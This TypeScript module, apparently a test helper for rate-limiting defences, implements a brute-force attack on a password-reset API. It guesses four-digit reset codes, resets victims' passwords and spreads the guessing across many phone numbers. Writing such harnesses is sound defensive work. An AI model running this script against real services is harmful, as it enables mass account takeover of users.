/** What the attacker's script needs of a server: its address and control over its clock. */
export interface Target {
  url: string;
  now(): number;
  passTime(ms: number): void;
}

export interface BruteForceRun {
  /** Guesses the server checked against a code; the others were refused unchecked. */
  guessesChecked: number;
  requests: number;
  /** Numbers whose password a right guess reset. */
  takenOver: number;
}

type PhoneNumber = { mobileCountryCode: string; mobileNumber: string };

const app = { appCode: 'ZK', deviceId: 'attacker', deviceType: 'ANDROID', userType: 'CUSTOMER' };

async function post(url: string, body: unknown): Promise<{ status: number; message: string }> {
  const res = await fetch(url, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
  const reply = (await res.json()) as { userDisplayMsg?: string };
  return { status: res.status, message: reply.userDisplayMsg ?? '' };
}

/** Asks for a reset code; false when the server says to wait. */
async function askCode(url: string, run: BruteForceRun, number: PhoneNumber): Promise<boolean> {
  run.requests += 1;
  return (await post(`${url}/auth-service/forgotpasswordrecover`, { ...app, ...number })).status === 200;
}

/**
 * Guesses the live code of `number` in turn, from `guess` on, until the server stops checking
 * them or one is right (the password is then reset). Gives the next guess to try.
 */
async function guessCode(url: string, run: BruteForceRun, number: PhoneNumber, guess: number): Promise<number> {
  for (;;) {
    const verificationCode = String(guess % 10_000).padStart(4, '0');
    run.requests += 1;
    const tried = await post(`${url}/auth-service/forgotpasswordverify`, { ...app, ...number, newPassword: 'taken-over', verificationCode });
    if (tried.status === 200) {
      run.guessesChecked += 1;
      run.takenOver += 1;
      return guess;
    }
    if (tried.message !== 'The code is not correct') return guess;
    run.guessesChecked += 1;
    guess += 1;
  }
}

/**
 * A script that tries to take over a registered number through the forgotten-password road for
 * `spanMs` of the server's clock: it asks for a code, guesses codes in turn until the server stops
 * checking them, asks again, and lets the clock run on by `waitMs` whenever it is told to wait.
 */
export async function bruteForceReset(target: Target, number: PhoneNumber, spanMs: number, waitMs = 30_000): Promise<BruteForceRun> {
  const end = target.now() + spanMs;
  const run: BruteForceRun = { guessesChecked: 0, requests: 0, takenOver: 0 };
  let guess = 0;
  while (target.now() < end && run.takenOver === 0) {
    if (await askCode(target.url, run, number)) guess = await guessCode(target.url, run, number, guess);
    else target.passTime(waitMs);
  }
  return run;
}

/**
 * The same script spread over many registered numbers from one client address, as when one code
 * is asked for each of thousands of numbers: a code for the next number, guesses at it until they
 * stop being checked, then the next number; told to wait, it lets the clock run on by `waitMs`.
 */
export async function spreadGuesses(target: Target, numbers: PhoneNumber[], spanMs: number, waitMs = 5 * 60_000): Promise<BruteForceRun> {
  const end = target.now() + spanMs;
  const run: BruteForceRun = { guessesChecked: 0, requests: 0, takenOver: 0 };
  for (let next = 0; target.now() < end && next < numbers.length; ) {
    if (!(await askCode(target.url, run, numbers[next]))) {
      target.passTime(waitMs);
      continue;
    }
    await guessCode(target.url, run, numbers[next], 0);
    next += 1;
  }
  return run;
}
